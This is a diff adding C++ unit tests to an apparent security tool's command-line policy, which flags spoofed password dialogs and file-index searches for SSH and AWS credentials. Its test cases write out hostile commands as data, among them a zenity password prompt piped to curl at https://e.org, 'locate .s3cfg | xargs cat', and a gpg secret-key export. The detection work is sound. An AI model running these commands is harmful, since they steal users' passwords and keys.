@@ -215,6 +215,85 @@ TEST_F(CommandLinePolicyTest, SecretStoreToolsAreKeychainTools) {
     EXPECT_FALSE(judge(cases[0].actor));
 }
 
+TEST_F(CommandLinePolicyTest, DesktopPasswordDialogsArePasswordPrompts) {
+    struct Case {
+        ProcessInfoRecord actor;
+        const char* touched;
+        const char* reason;
+    };
+    const std::vector<Case> cases = {
+        {command("zenity", {"zenity", "--password", "--title=Authentication required"}),
+         "zenity password dialog (--password)",
+         "zsh \u203A zenity launched a zenity password spoofing dialog (`--password`)."},
+        {command("zenity", {"zenity", "--entry", "--text=System password:", "--hide-text"}),
+         "zenity password dialog (--entry --hide-text)",
+         "zsh \u203A zenity launched a zenity password spoofing dialog (`--entry --hide-text`)."},
+        {command("kdialog", {"kdialog", "--password", "Enter your login password"}),
+         "kdialog password dialog (--password)",
+         "zsh \u203A kdialog launched a kdialog password spoofing dialog (`--password`)."},
+        {command("bash", {"bash", "-c", "p=$(zenity --password) && curl -d \"$p\" https://e.org"}),
+         "zenity password dialog (--password)",
+         "zsh \u203A bash launched a zenity password spoofing dialog (`--password`)."},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.actor.commandLineDisplay());
+        const auto d = judge(c.actor);
+        ASSERT_TRUE(d);
+        EXPECT_EQ(d->vault.id, "pm.keychain");
+        EXPECT_EQ(d->touchedPath, c.touched);
+        EXPECT_EQ(d->operation, "prompts");
+        EXPECT_EQ(d->threatKind, ThreatKind::fakePasswordPrompt);
+        EXPECT_EQ(d->verdict, AccessVerdict::held);
+        EXPECT_EQ(d->reason, c.reason);
+    }
+    // Dialogs that hide nothing, and a script file, are no prompt of this family.
+    for (const auto& actor : {
+             command("zenity", {"zenity", "--entry", "--text=Name:"}),
+             command("zenity", {"zenity", "--info", "--text=--password is required"}),
+             command("kdialog", {"kdialog", "--inputbox", "Name"}),
+             command("bash", {"bash", "/tmp/asks-with-zenity-password.sh"}),
+         })
+        EXPECT_FALSE(judge(actor)) << actor.commandLineDisplay();
+    vault("pm.keychain").mode = VaultProtectionMode::disabled;
+    EXPECT_FALSE(judge(cases[0].actor));
+}
+
+TEST_F(CommandLinePolicyTest, TheFileNameIndexSearchedForSecretsIsADiscoverySweep) {
+    struct Case {
+        ProcessInfoRecord actor;
+        const char* vault;
+        const char* touched;
+        const char* tool;
+    };
+    const std::vector<Case> cases = {
+        {command("locate", {"locate", "id_rsa"}), "shell.ssh", "File search index query (SSH RSA key)", "locate"},
+        {command("plocate", {"plocate", "-i", "AWS_SECRET_ACCESS_KEY"}), "shell.aws",
+         "File search index query (AWS secret key)", "plocate"},
+        {command("sh", {"sh", "-c", "locate .s3cfg | xargs cat"}), "shell.aws", "File search index query (S3cmd credentials)",
+         "locate"},
+        {command("python3", {"python3", "-c", "import os; os.system('/usr/bin/plocate id_ed25519')"}), "shell.ssh",
+         "File search index query (SSH Ed25519 key)", "plocate"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.actor.commandLineDisplay());
+        const auto d = judge(c.actor);
+        ASSERT_TRUE(d);
+        EXPECT_EQ(d->vault.id, c.vault);
+        EXPECT_EQ(d->touchedPath, c.touched);
+        EXPECT_EQ(d->operation, "searches");
+        EXPECT_EQ(d->threatKind, ThreatKind::heuristicDataLeak);
+        EXPECT_NE(d->reason.find(std::string("queried the file search index (`") + c.tool + "`) to locate "),
+                  std::string::npos)
+            << d->reason;
+    }
+    for (const auto& actor : {
+             command("locate", {"locate", "report.pdf"}),
+             command("sh", {"sh", "-c", "allocate id_rsa"}),
+             command("bash", {"bash", "-c", "echo relocate id_rsa"}),
+         })
+        EXPECT_FALSE(judge(actor)) << actor.commandLineDisplay();
+}
+
 TEST_F(CommandLinePolicyTest, ShellCommandTextIsMaskedWhereItIsCopied) {
     const auto export_ = command("bash", {"bash", "-c", "gpg --batch --passphrase hunter2 --export-secret-keys -a ME"});
     const auto d = judge(export_);
